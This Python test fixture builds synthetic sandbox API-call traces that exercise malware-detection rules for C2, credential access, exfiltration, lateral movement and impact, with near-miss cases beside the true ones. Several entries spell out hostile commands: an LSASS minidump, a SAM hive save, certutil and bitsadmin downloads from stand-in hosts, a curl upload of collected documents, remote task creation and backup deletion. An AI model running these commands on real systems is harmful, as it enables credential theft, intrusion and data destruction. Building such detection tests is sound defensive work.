"""Sandbox fixture of the network area: command and control, collection, credential access,
exfiltration, lateral movement and impact, one process per behaviour (process ids 6000 to
6999), written by rule_fixtures.write_all as rules_network.json and its DRAKVUF and VMRay
forms. tests/cli/rules_network.sh names the rules that must and must not match per process.

Process ids: 6000-6099 one call, 6100-6199 command lines, 6200-6499 several calls of one
thread or of several threads of one process.
"""

REMOTE = "\\\\192.0.2.20"


def write(m, h):
    call, arg, cp, create_file, read_file, write_file, set_value = (
        h.call, h.arg, h.cp, h.create_file, h.read_file, h.write_file, h.set_value)
    P, proc = h.processes()

    def sock(af, kind, protocol):
        return call("socket", arg("af", af), arg("type", kind), arg("protocol", protocol), category="network",
                    ret="0x00000188")

    connect = call("connect", arg("socket", "0x00000188"), arg("ip", "192.0.2.10"), arg("port", "443"),
                   category="network")

    def send(data):
        return call("send", arg("socket", "0x00000188"), arg("buffer", data), arg("length", str(len(data))),
                    category="network")

    def dns(name, rtype="16"):
        return call("DnsQuery_W", arg("Name", name), arg("Type", rtype), arg("Options", "0"), category="network")

    def open_request(verb, flags="0x00800000", api="HttpOpenRequestW"):
        return call(api, arg("ConnectHandle", "0x00cc0008"), arg("Verb", verb), arg("ObjectName", "/u"),
                    arg("Flags", flags), category="network", ret="0x00cc000c")

    send_request = call("HttpSendRequestW", arg("RequestHandle", "0x00cc000c"), arg("Headers", ""),
                        arg("PostData", "PK\\x03\\x04"), category="network")
    inet_open = call("InternetOpenW", arg("Agent", "fixture"), arg("AccessType", "1"), category="network",
                     ret="0x00cc0004")
    winhttp_send = call("WinHttpSendRequest", arg("RequestHandle", "0x00cc000c"), arg("Headers", ""),
                        category="network")
    sleep = call("NtDelayExecution", arg("Alertable", "0"), arg("Milliseconds", "30000"), category="system")
    wsa = call("WSAStartup", arg("VersionRequested", "0x00000202"), category="network")

    # ---- one call and its arguments
    proc(6010, "ftpconnect.exe", [call("InternetConnectW", arg("InternetHandle", "0x00cc0004"),
                                       arg("ServerName", "ftp.example.invalid"), arg("ServerPort", "21"),
                                       arg("Username", "user"), arg("Service", "1", "INTERNET_SERVICE_FTP"),
                                       arg("Flags", "0x08000000"), category="network")])
    proc(6011, "ftpput.exe", [call("FtpPutFileW", arg("ConnectHandle", "0x00cc0008"),
                                   arg("LocalFile", "C:\\Users\\Public\\data.zip"), arg("NewRemoteFile", "data.zip"),
                                   arg("Flags", "2"), category="network")])
    scm_remote = call("OpenSCManagerW", arg("MachineName", REMOTE), arg("DatabaseName", ""),
                      arg("DesiredAccess", "0x000f003f"), category="services")
    proc(6020, "remotescm.exe", [scm_remote])
    proc(6021, "adminshare.exe", [call("WNetAddConnection2W", arg("RemoteName", REMOTE + "\\ADMIN$"),
                                       arg("LocalName", ""), arg("UserName", "administrator"), category="network")])
    copy_remote = call("CopyFileW", arg("ExistingFileName", "C:\\Users\\Public\\velksvc.exe"),
                       arg("NewFileName", REMOTE + "\\ADMIN$\\velksvc.exe"), category="filesystem")
    proc(6022, "sharecopy.exe", [copy_remote])
    proc(6023, "remotepipe.exe", [create_file("\\??\\UNC\\192.0.2.20\\pipe\\velksvc", "0xc0100080")])
    proc(6024, "rdpon.exe", [set_value(
        "HKEY_LOCAL_MACHINE\\SYSTEM\\CurrentControlSet\\Control\\Terminal Server\\fDenyTSConnections", "0",
        "RegSetValueExW")])
    proc(6025, "localscm.exe", [call("OpenSCManagerW", arg("MachineName", ""), arg("DatabaseName", ""),
                                     arg("DesiredAccess", "0x000f003f"), category="services")])  # near miss
    proc(6026, "share.exe", [call("WNetAddConnection2W", arg("RemoteName", "\\\\fileserver\\projects"),
                                  arg("LocalName", "P:"), arg("UserName", ""), category="network")])  # near miss
    proc(6027, "localpipe.exe", [create_file("\\??\\pipe\\velkfixture", "0xc0100080")])  # near miss
    proc(6030, "credenum.exe", [call("CredEnumerateW", arg("Filter", ""), arg("Flags", "0"), category="misc")])
    proc(6031, "vault.exe", [call("VaultEnumerateItems", arg("VaultHandle", "0x00d10000"), arg("Flags", "0x00000200"),
                                  category="misc")])
    proc(6032, "prompt.exe", [call("CredUIPromptForCredentialsW", arg("TargetName", "fileserver"),
                                   arg("Flags", "0x00040000"), category="misc")])
    lsa = "HKEY_LOCAL_MACHINE\\SYSTEM\\CurrentControlSet\\Control\\"
    proc(6033, "pwfilter.exe", [set_value(lsa + "Lsa\\Notification Packages", "scecli velkpf", "RegSetValueExW")])
    proc(6034, "wdigest.exe", [set_value(lsa + "SecurityProviders\\WDigest\\UseLogonCredential", "1",
                                         "RegSetValueExW")])
    proc(6040, "printwindow.exe", [call("PrintWindow", arg("hwnd", "0x000301a2"), arg("hdcBlt", "0x01010055"),
                                        arg("nFlags", "0"), category="ui")])
    proc(6041, "mci.exe", [call("mciSendStringW", arg("Command", "open new type waveaudio alias velk"),
                                category="misc")])
    proc(6042, "webcam.exe", [call("capCreateCaptureWindowW", arg("WindowName", "cam"), arg("Style", "0x40000000"),
                                   category="ui")])
    proc(6043, "clipwatch.exe", [call("AddClipboardFormatListener", arg("hwnd", "0x000301a2"), category="ui")])
    proc(6050, "https.exe", [open_request("GET")])
    proc(6051, "winhttps.exe", [open_request("GET", api="WinHttpOpenRequest")])
    proc(6052, "headers.exe", [call("HttpAddRequestHeadersW", arg("RequestHandle", "0x00cc000c"),
                                    arg("Headers", "X-Fixture: 1"), arg("Modifiers", "0x20000000"), category="network")])
    proc(6053, "proxy.exe", [call("WinHttpGetIEProxyConfigForCurrentUser", arg("ProxyConfig", "0x0014f8a0"),
                                  category="network")])
    proc(6054, "websocket.exe", [call("WinHttpWebSocketCompleteUpgrade", arg("RequestHandle", "0x00cc000c"),
                                      arg("Context", "0"), category="network")])
    proc(6055, "dnstxt.exe", [dns("cmd.example.invalid")])
    proc(6056, "ping.exe", [call("IcmpSendEcho", arg("IcmpHandle", "0x000001a0"), arg("DestinationAddress", "192.0.2.10"),
                                 arg("RequestSize", "32"), arg("Timeout", "1000"), category="network")])
    proc(6057, "dnsa.exe", [dns("www.example.invalid", "1")])  # near miss
    proc(6058, "udp.exe", [sock("2", "2", "17")])
    proc(6059, "raw.exe", [sock("2", "3", "1")])
    proc(6060, "restorepoint.exe", [call("SRRemoveRestorePoint", arg("RestorePointSequenceNumber", "1"),
                                         category="misc")])
    proc(6061, "wallpaper.exe", [call("SystemParametersInfoW", arg("Action", "20", "SPI_SETDESKWALLPAPER"),
                                      arg("Param", "0"), arg("pvParam", "C:\\Users\\Public\\note.bmp"),
                                      arg("WinIni", "1"), category="system")])
    proc(6062, "ransomnote.exe", [create_file("C:\\Users\\Public\\README_TO_DECRYPT.txt")])
    proc(6063, "report.exe", [create_file("C:\\Users\\Public\\report.txt")])  # near miss
    proc(6064, "winsock.exe", [wsa])
    proc(6065, "ipparse.exe", [call("inet_addr", arg("cp", "192.0.2.10"), category="network")])
    proc(6066, "nonblock.exe", [call("ioctlsocket", arg("socket", "0x00000188"), arg("cmd", "0x8004667e", "FIONBIO"),
                                     category="network")])
    proc(6067, "timeout.exe", [call("setsockopt", arg("socket", "0x00000188"), arg("level", "0x0000ffff"),
                                    arg("optname", "0x00001006", "SO_RCVTIMEO"), category="network")])
    proc(6068, "recv.exe", [call("recv", arg("socket", "0x00000188"), arg("buffer", "OK"), category="network")])
    proc(6069, "keyhook.exe", [call("SetWindowsHookExW", arg("HookIdentifier", "13", "WH_KEYBOARD_LL"),
                                    arg("ProcedureAddress", "0x00401200"), arg("ModuleAddress", "0x00400000"),
                                    arg("ThreadId", "0"), category="hooking")])
    proc(6070, "urldownload.exe", [call("URLDownloadToFileW", arg("URL", "http://update.example.invalid/u.exe"),
                                        arg("FileName", "C:\\Users\\Public\\u.exe"), category="network")])

    proc(6071, "wallvalue.exe", [set_value("HKEY_CURRENT_USER\\Control Panel\\Desktop\\Wallpaper",
                                           "C:\\Users\\Public\\note.bmp", "RegSetValueExW")])
    proc(6072, "recyclebin.exe", [call("SHEmptyRecycleBinW", arg("hwnd", "0"), arg("RootPath", ""), arg("Flags", "7"),
                                       category="filesystem")])

    def logon(kind):
        return call("LogonUserW", arg("Username", "administrator"), arg("Domain", "FIXTURE"), arg("LogonType", kind),
                    arg("LogonProvider", "3"), category="system")
    proc(6073, "netonly.exe", [logon("9")])
    proc(6074, "logon.exe", [logon("2")])  # near miss

    # ---- command lines
    for pid, name, command in (
            (6100, "archive.exe", "7z.exe a -pfixture C:\\Users\\Public\\docs.7z C:\\Users\\analyst\\Documents"),
            (6101, "curlup.exe", "curl.exe -T C:\\Users\\Public\\docs.7z ftp://ftp.example.invalid/in/"),
            (6102, "remotetask.exe", "schtasks.exe /create /s 192.0.2.20 /tn velk /tr C:\\Windows\\velksvc.exe /sc once"),
            (6103, "wmicnode.exe", "wmic.exe /node:192.0.2.20 process call create \"C:\\Windows\\velksvc.exe\""),
            (6104, "rdp.exe", "mstsc.exe /v:192.0.2.20"),
            (6105, "winrs.exe", "winrs.exe -r:192.0.2.20 cmd /c whoami"),
            (6106, "comsvcs.exe",
             "rundll32.exe C:\\Windows\\System32\\comsvcs.dll, MiniDump 672 C:\\Users\\Public\\l.dmp full"),
            (6107, "regsave.exe", "reg.exe save HKLM\\SAM C:\\Users\\Public\\sam.save"),
            (6108, "findstr.exe", "findstr.exe /si password *.txt *.xml *.ini"),
            (6109, "certutil.exe", "certutil.exe -urlcache -split -f http://update.example.invalid/u.exe u.exe"),
            (6110, "bits.exe", "bitsadmin.exe /transfer velk /download /priority high http://update.example.invalid/u.exe"
                               " C:\\Users\\Public\\u.exe"),
            (6111, "bcdedit.exe", "bcdedit.exe /set {default} recoveryenabled no"),
            (6112, "wbadmin.exe", "wbadmin.exe delete catalog -quiet"),
            (6113, "resize.exe", "vssadmin.exe resize shadowstorage /for=c: /on=c: /maxsize=401MB"),
            # near misses
            (6114, "localtask.exe", "schtasks.exe /create /tn velk /tr C:\\Windows\\velk.exe /sc daily"),
            (6115, "listshadows.exe", "vssadmin.exe list shadows"),
            (6116, "regsavesoft.exe", "reg.exe save HKLM\\SOFTWARE\\Velk C:\\Users\\Public\\velk.save"),
            (6118, "netstop.exe", "net.exe stop MSSQLSERVER /y"),
            (6119, "reboot.exe", "shutdown.exe /r /t 0"),
            (6120, "reagentc.exe", "reagentc.exe /disable"),
            (6121, "wlankeys.exe", "netsh.exe wlan show profile name=office key=clear"),
            (6122, "netstart.exe", "net.exe start Spooler"),
            (6123, "abortshutdown.exe", "shutdown.exe /a"),
            (6117, "curlget.exe", "curl.exe -o C:\\Users\\Public\\page.html https://www.example.invalid/")):
        proc(pid, name, [cp(command)])

    # ---- several calls of one thread
    proc(6200, "postfile.exe", [read_file("C:\\Users\\analyst\\Documents\\passwords.txt"), inet_open,
                                call("InternetConnectW", arg("InternetHandle", "0x00cc0004"),
                                     arg("ServerName", "upload.example.invalid"), arg("ServerPort", "443"),
                                     arg("Service", "3", "INTERNET_SERVICE_HTTP"), category="network"),
                                open_request("POST"), send_request])
    proc(6201, "get.exe", [inet_open, open_request("GET", "0x80000000"), send_request])  # near miss
    proc(6210, "smtp.exe", [read_file(), sock("2", "1", "6"), connect,
                            send("MAIL FROM:<fixture@example.invalid>\\r\\n"), send("RCPT TO:<drop@example.invalid>\\r\\n"),
                            send("PK\\x03\\x04")])
    labels = ("mzxw6ytboi4tqnrvgezdgnbvgy3tqojqgbqwey3e", "nbswy3dpeb3w64tmmqqgs3tgn5zg2ylun5xa2lo",
              "on2gs3thebwgkzdhmvzcaztpobzxi2lpnzxgk3dt")
    proc(6220, "dnsexfil.exe", [dns(label + ".t.example.invalid", "1") for label in labels])
    proc(6221, "twoqueries.exe", [dns(label + ".t.example.invalid", "1") for label in labels[:2]])  # near miss
    proc(6230, "compress.exe", [call("RtlCompressBuffer", arg("CompressionFormatAndEngine", "2"),
                                     arg("UncompressedBufferSize", "4096"), category="misc"),
                                sock("2", "1", "6"), connect, send("\\x02\\x00\\xb0")])
    proc(6240, "psexec.exe", [scm_remote, h.service("3", "0x00000010")], [copy_remote])
    snapshot = call("CreateToolhelp32Snapshot", arg("Flags", "0x00000002"), arg("ProcessId", "0"), category="process")

    def next_process(name, pid):
        return call("Process32NextW", arg("SnapshotHandle", "0x00000160"), arg("ProcessName", name),
                    arg("ProcessId", pid), category="process")

    def open_process(pid):
        return call("NtOpenProcess", arg("ProcessHandle", "0x00000164"), arg("DesiredAccess", "0x001fffff"),
                    arg("ProcessIdentifier", pid), category="process")

    def minidump(pid):
        return call("MiniDumpWriteDump", arg("ProcessHandle", "0x00000164"), arg("ProcessId", pid),
                    arg("DumpType", "2"), category="process")

    proc(6250, "lsassdump.exe", [snapshot, next_process("lsass.exe", "672"), open_process("672"),
                                 call("NtReadVirtualMemory", arg("ProcessHandle", "0x00000164"),
                                      arg("BaseAddress", "0x7ff6a0000000"), arg("Buffer", "MZ"), arg("Length", "64"),
                                      category="process"),
                                 minidump("672")])
    proc(6251, "appdump.exe", [snapshot, next_process("velkapp.exe", "2412"), open_process("2412"),
                               minidump("2412")])  # near miss
    proc(6260, "savehive.exe", [call("RegOpenKeyExW", arg("Registry", "0x80000002"), arg("SubKey", "SAM"),
                                     arg("FullName", "HKEY_LOCAL_MACHINE\\SAM"), category="registry"),
                                call("RegSaveKeyW", arg("KeyHandle", "0x00000120"),
                                     arg("FileName", "C:\\Users\\Public\\sam.save"), category="registry")])
    state = "C:\\Users\\analyst\\AppData\\Local\\Google\\Chrome\\User Data\\Local State"
    unprotect = call("CryptUnprotectData", arg("DataIn", "\\x01\\x00\\x00\\x00"), arg("Flags", "0"), category="crypto")
    proc(6270, "browserkey.exe", [create_file(state, "0x80100080"), read_file(state), unprotect])
    proc(6271, "ownsecret.exe", [read_file("C:\\Users\\analyst\\AppData\\Local\\Velk\\secret.bin"),
                                 unprotect])  # near miss
    proc(6280, "rawinput.exe", [call("RegisterRawInputDevices", arg("RawInputDevices", "0x0014f8a0"),
                                     arg("NumDevices", "1"), category="ui"),
                                call("GetRawInputData", arg("RawInput", "0x00a2011f"), arg("Command", "0x10000003"),
                                     category="ui")])
    proc(6290, "wavein.exe", [call("waveInOpen", arg("DeviceId", "0xffffffff"), category="misc"),
                              call("waveInStart", arg("WaveIn", "0x00e20000"), category="misc")])
    open_clipboard = call("OpenClipboard", arg("hwnd", "0"), category="ui")
    proc(6300, "clipper.exe", [open_clipboard, call("EmptyClipboard", category="ui"),
                               call("SetClipboardData", arg("Format", "1"), arg("Memory", "0x00f30000"), category="ui")])
    proc(6301, "clipread.exe", [open_clipboard, call("GetClipboardData", arg("Format", "1"), category="ui")])
    proc(6310, "finddocs.exe", [call("FindFirstFileExW", arg("FileName", "C:\\Users\\analyst\\Documents\\*.docx"),
                                     category="filesystem"),
                                call("FindNextFileW", arg("FindFile", "0x00000170"), category="filesystem")])
    proc(6311, "findall.exe", [call("FindFirstFileExW", arg("FileName", "C:\\Users\\analyst\\Documents\\*"),
                                    category="filesystem"),
                               call("FindNextFileW", arg("FindFile", "0x00000170"), category="filesystem")])  # near miss
    # the pieces in threads of one process
    proc(6320, "screensend.exe", [call("GetDC", arg("hwnd", "0"), category="ui"),
                                  call("CreateCompatibleBitmap", arg("hdc", "0x01010055"), arg("cx", "1920"),
                                       arg("cy", "1080"), category="ui"),
                                  call("BitBlt", arg("hdcDest", "0x01010056"), arg("rop", "0x00cc0020", "SRCCOPY"),
                                       category="ui")],
         [sock("2", "1", "6"), connect, send("\\x89PNG")])
    proc(6330, "keysend.exe", [call("SetWindowsHookExW", arg("HookIdentifier", "13", "WH_KEYBOARD_LL"),
                                    arg("ProcedureAddress", "0x00401200"), arg("ModuleAddress", "0x00400000"),
                                    arg("ThreadId", "0"), category="hooking")],
         [sock("2", "1", "6"), connect, send("keys")])
    proc(6331, "keypoll.exe", [call("GetAsyncKeyState", arg("KeyCode", str(0x30 + i)), category="ui")
                               for i in range(12)])
    winhttp_request = [open_request("GET", api="WinHttpOpenRequest"), winhttp_send,
                       call("WinHttpReceiveResponse", arg("RequestHandle", "0x00cc000c"), category="network"),
                       call("WinHttpReadData", arg("RequestHandle", "0x00cc000c"), arg("Buffer", "sleep"),
                            category="network"),
                       sleep]
    winhttp_session = [call("WinHttpOpen", arg("UserAgent", "fixture"), category="network", ret="0x00cc0004"),
                       call("WinHttpConnect", arg("SessionHandle", "0x00cc0004"), arg("ServerName", "c2.example.invalid"),
                            arg("ServerPort", "443"), category="network", ret="0x00cc0008")]
    proc(6340, "beacon.exe", winhttp_session + winhttp_request + winhttp_request)
    proc(6341, "onerequest.exe", winhttp_session + winhttp_request)  # near miss: one request
    proc(6350, "pipeserver.exe", [call("CreateNamedPipeW", arg("Name", "\\\\.\\pipe\\velkfixture"),
                                       arg("OpenMode", "3"), category="filesystem", ret="0x00000190"),
                                  call("ConnectNamedPipe", arg("NamedPipe", "0x00000190"), category="filesystem")])
    proc(6360, "bindshell.exe", [sock("2", "1", "6"),
                                 call("bind", arg("socket", "0x00000188"), arg("ip", "0.0.0.0"), arg("port", "4444"),
                                      category="network"),
                                 call("listen", arg("socket", "0x00000188"), arg("backlog", "1"), category="network"),
                                 call("accept", arg("socket", "0x00000188"), category="network"),
                                 cp("cmd.exe")])
    proc(6370, "revshell.exe", [sock("2", "1", "6"), connect, cp("cmd.exe")])
    proc(6371, "connectrun.exe", [sock("2", "1", "6"), connect, cp("C:\\Users\\Public\\u.exe")])  # near miss
    proc(6380, "wininetget.exe", [inet_open,
                                  call("InternetOpenUrlW", arg("InternetHandle", "0x00cc0004"),
                                       arg("URL", "http://192.0.2.10/stage.bin"), category="network"),
                                  call("InternetReadFile", arg("InternetHandle", "0x00cc0008"), arg("Buffer", "MZ\\x90"),
                                       category="network"),
                                  write_file("C:\\Users\\Public\\stage.bin"), cp("C:\\Users\\Public\\stage.bin")])
    proc(6390, "dlrun.exe", [call("URLDownloadToFileW", arg("URL", "http://update.example.invalid/u.exe"),
                                  arg("FileName", "C:\\Users\\Public\\u.exe"), category="network"),
                             cp("C:\\Users\\Public\\u.exe")])
    proc(6420, "rawhttp.exe", [sock("2", "1", "6"), connect,
                               send("GET /index.html HTTP/1.1\\r\\nHost: 192.0.2.10\\r\\n\\r\\n")])
    proc(6410, "wipedisk.exe", [create_file("\\\\.\\PhysicalDrive0", "0xc0100080"), write_file("\\\\.\\PhysicalDrive0")])

    m.write("rules_network.json", m.report(P, name="rules_network.exe"))
